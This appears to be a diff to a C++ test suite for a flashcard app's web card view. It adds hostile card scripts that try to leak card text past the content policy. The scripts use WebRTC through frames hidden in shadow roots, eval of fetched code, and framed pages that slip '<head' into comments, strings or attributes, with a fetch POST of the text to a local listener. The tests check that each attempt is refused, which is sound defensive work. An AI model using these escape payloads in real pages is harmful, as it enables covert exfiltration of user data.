@@ -1,8 +1,10 @@
 // Hostile cards: each row is a field whose script tries to send the card's text out in a way no content
-// policy governs (WebRTC from the page or from any frame it has or makes) or by running code that it
-// fetched (a style sheet's custom property given to eval and its kin). Each runs on the question side
-// and again on the answer side; a TCP listener (TURN over TCP), a UDP listener (STUN) and an HTTP
-// listener on 127.0.0.1 must receive nothing.
+// policy governs (WebRTC from the page or from any frame it has or makes), by running code that it
+// fetched (a style sheet's custom property given to eval and its kin), or from a page of the media files
+// it frames, whose own text tries to keep the page policy out. Each runs on the question side and again
+// on the answer side; a TCP listener (TURN over TCP) and a UDP listener (STUN) on an address of this
+// machine other than loopback (the engine skips TURN servers on loopback) and an HTTP listener on
+// 127.0.0.1 must receive nothing.
 
 #include "CardViewFixture.h"
 #include "FakeService.h"
@@ -16,6 +18,7 @@
 
 #include <QDir>
 #include <QHostAddress>
+#include <QNetworkInterface>
 #include <QTcpServer>
 #include <QUdpSocket>
 #include <QWebEnginePage>
@@ -25,13 +28,22 @@
 
 namespace {
 
-// The loopback listeners a card's escape would reach.
+// An IPv4 address of this machine other than loopback, or loopback when it has none.
+QHostAddress machineAddress()
+{
+    for (const QHostAddress& address : QNetworkInterface::allAddresses()) {
+        if (address.protocol() == QAbstractSocket::IPv4Protocol && !address.isLoopback()) return address;
+    }
+    return QHostAddress(QHostAddress::LocalHost);
+}
+
+// The listeners a card's escape would reach.
 struct Listeners
 {
-    Listeners()
+    Listeners() : address(machineAddress())
     {
-        EXPECT_TRUE(turn.listen(QHostAddress::LocalHost, 0));
-        EXPECT_TRUE(stun.bind(QHostAddress::LocalHost, 0));
+        EXPECT_TRUE(turn.listen(address, 0));
+        EXPECT_TRUE(stun.bind(address, 0));
         QObject::connect(&turn, &QTcpServer::newConnection, [this] {
             while (QTcpSocket* socket = turn.nextPendingConnection()) {
                 ++connections;
@@ -44,12 +56,17 @@ struct Listeners
     // The page's ICE servers: STUN over UDP and TURN over TCP, with the card's text as the user name.
     QString iceServers() const
     {
-        return u("{iceServers: [{urls: 'stun:127.0.0.1:%1'}, {urls: 'turn:127.0.0.1:%2?transport=tcp', "
+        return u("{iceServers: [{urls: 'stun:%1:%2'}, {urls: 'turn:%1:%3?transport=tcp', "
                  "username: 'secret', credential: 'secret'}]}")
+            .arg(address.toString())
             .arg(stun.localPort())
             .arg(turn.serverPort());
     }
 
+    // Whether a TURN allocation to the listeners would be tried at all.
+    bool reachableByTurn() const { return !address.isLoopback(); }
+
+    QHostAddress address;
     QTcpServer turn;
     QUdpSocket stun;
     FakeService web;
@@ -62,6 +79,7 @@ struct Listeners
 const char* const kPrelude = "<script>"
                              "var attempts = [], sent = [];"
                              "function tryPeer(w) {"
+                             "  if (!w) { attempts.push('no window'); return; }"
                              "  try { var pc = new w.RTCPeerConnection(ICE); pc.createDataChannel('x');"
                              "    sent.push(pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })"
                              "      .catch(function () {}));"
@@ -84,6 +102,10 @@ struct HostileCard
     const char* field;
     // How many attempts it makes (each one must be refused).
     int attempts;
+    // The page "framed.html" among the media files (nullptr: a plain one).
+    const char* framedPage = nullptr;
+    // The row tries WebRTC, which only listeners off loopback can show.
+    bool peers = false;
 };
 
 void PrintTo(const HostileCard& card, std::ostream* os)
@@ -95,6 +117,13 @@ void PrintTo(const HostileCard& card, std::ostream* os)
 // for a picture (which card pages may load) named after the card's text.
 const char* const kFetchedCode =
     "window.ran = (window.ran || 0) + 1; new Image().src = WEB + 'ran-' + document.getElementById('text').textContent;";
+
+// What a framed page of the media files tries in its own window: eval, and a fetch carrying the card's text.
+const char* const kFramedAttempts =
+    "parent.tryCode(function () { eval('1'); });"
+    "parent.sent.push(fetch(parent.WEB + 'leak', {method: 'POST', body: parent.document.getElementById('text')"
+    "  .textContent}).then(function () { parent.attempts.push('made'); },"
+    "  function () { parent.attempts.push('refused'); }));";
 
 class CardPageEscapes : public CardViewFixture, public testing::WithParamInterface<HostileCard>
 {
@@ -127,8 +156,13 @@ protected:
 TEST_P(CardPageEscapes, ReachNoListenerOnEitherSide)
 {
     Listeners listeners;
-    ASSERT_TRUE(writeFile(QDir(userFolder()).filePath(u("framed.html")),
-                          "<html><head></head><body><script>parent.framedRan = true;</script></body></html>"));
+    if (GetParam().peers && !listeners.reachableByTurn())
+        GTEST_SKIP() << "this machine has no IPv4 address but loopback, where the engine tries no TURN server";
+    const char* framed = GetParam().framedPage
+                             ? GetParam().framedPage
+                             : "<html><head></head><body><script>parent.framedRan = true;</script></body></html>";
+    ASSERT_TRUE(writeFile(QDir(userFolder()).filePath(u("framed.html")), framed));
+    ASSERT_TRUE(writeFile(QDir(userFolder()).filePath(u("attempts.js")), kFramedAttempts));
     CardViewController controller(addQuestion(field(listeners), u("a")));
     auto card = show(controller);
     const QStringList refused(GetParam().attempts, u("refused"));
@@ -217,14 +251,44 @@ const char* const kFramedMediaPage =
     "}));"
     "</script>";
 
-INSTANTIATE_TEST_SUITE_P(Table, CardPageEscapes,
-                         testing::Values(HostileCard{"staticFrames", kStaticFrames, 4},
-                                         HostileCard{"appendedFrames", kAppendedFrames, 5},
-                                         HostileCard{"replacedBuiltIns", kReplacedBuiltIns, 1},
-                                         HostileCard{"writtenFrame", kWrittenFrame, 2},
-                                         HostileCard{"fetchedCodeRun", kFetchedCodeRun, 5},
-                                         HostileCard{"framedMediaPage", kFramedMediaPage, 2}),
-                         [](const auto& info) { return std::string(info.param.name); });
+// Frames in open, closed and declared shadow roots, which no frame list or name on the window shows,
+// taken by name through window.open: from the page, from a frame's window, and below a blank frame.
+const char* const kShadowRootFrames =
+    "<div><template shadowroot=\"closed\"><iframe name=\"declared\"></iframe></template></div>"
+    "<script>"
+    "function named(doc, name) { var f = doc.createElement('iframe'); f.name = name; return f; }"
+    "var openRoot = document.body.appendChild(document.createElement('div')).attachShadow({mode: 'open'});"
+    "openRoot.innerHTML = '<iframe name=\"inOpen\"></iframe>'; tryPeer(window.open('', 'inOpen'));"
+    "var closedRoot = document.body.appendChild(document.createElement('div')).attachShadow({mode: 'closed'});"
+    "closedRoot.appendChild(named(document, 'inClosed')); tryPeer(window.open('', 'inClosed'));"
+    "tryPeer(window.open('', 'declared'));"
+    "var blank = document.body.appendChild(document.createElement('iframe')).contentDocument;"
+    "var deep = blank.body.appendChild(blank.createElement('div')).attachShadow({mode: 'closed'});"
+    "deep.appendChild(named(blank, 'deep')); tryPeer(window.open('', 'deep'));"
+    "tryPeer(window.open('', 'inOpen').open('', 'inClosed'));"
+    "</script>";
+
+// Framed pages whose text holds "<head" before their head: in a comment, a script's string, an attribute.
+// Each runs kFramedAttempts from the media files.
+const char* const kHeadInAComment = "<!-- <head> --><html><head><script src=\"attempts.js\"></script></head></html>";
+const char* const kHeadInAScriptString =
+    "<script>var s = '<head>';</script><html><head><script src=\"attempts.js\"></script></head></html>";
+const char* const kHeadInAnAttribute =
+    "<html data-x=\"<head>\"><head><script src=\"attempts.js\"></script></head></html>";
+const char* const kFramesThePage = "<iframe src=\"framed.html\"></iframe>";
+
+INSTANTIATE_TEST_SUITE_P(
+    Table, CardPageEscapes,
+    testing::Values(HostileCard{"staticFrames", kStaticFrames, 4, nullptr, true},
+                    HostileCard{"appendedFrames", kAppendedFrames, 5, nullptr, true},
+                    HostileCard{"shadowRootFrames", kShadowRootFrames, 5, nullptr, true},
+                    HostileCard{"replacedBuiltIns", kReplacedBuiltIns, 1, nullptr, true},
+                    HostileCard{"writtenFrame", kWrittenFrame, 2}, HostileCard{"fetchedCodeRun", kFetchedCodeRun, 5},
+                    HostileCard{"framedMediaPage", kFramedMediaPage, 2},
+                    HostileCard{"framedPageWithAHeadInAComment", kFramesThePage, 2, kHeadInAComment},
+                    HostileCard{"framedPageWithAHeadInAScriptString", kFramesThePage, 2, kHeadInAScriptString},
+                    HostileCard{"framedPageWithAHeadInAnAttribute", kFramesThePage, 2, kHeadInAnAttribute}),
+    [](const auto& info) { return std::string(info.param.name); });
 
 using CardPageScripts = CardViewFixture;
 
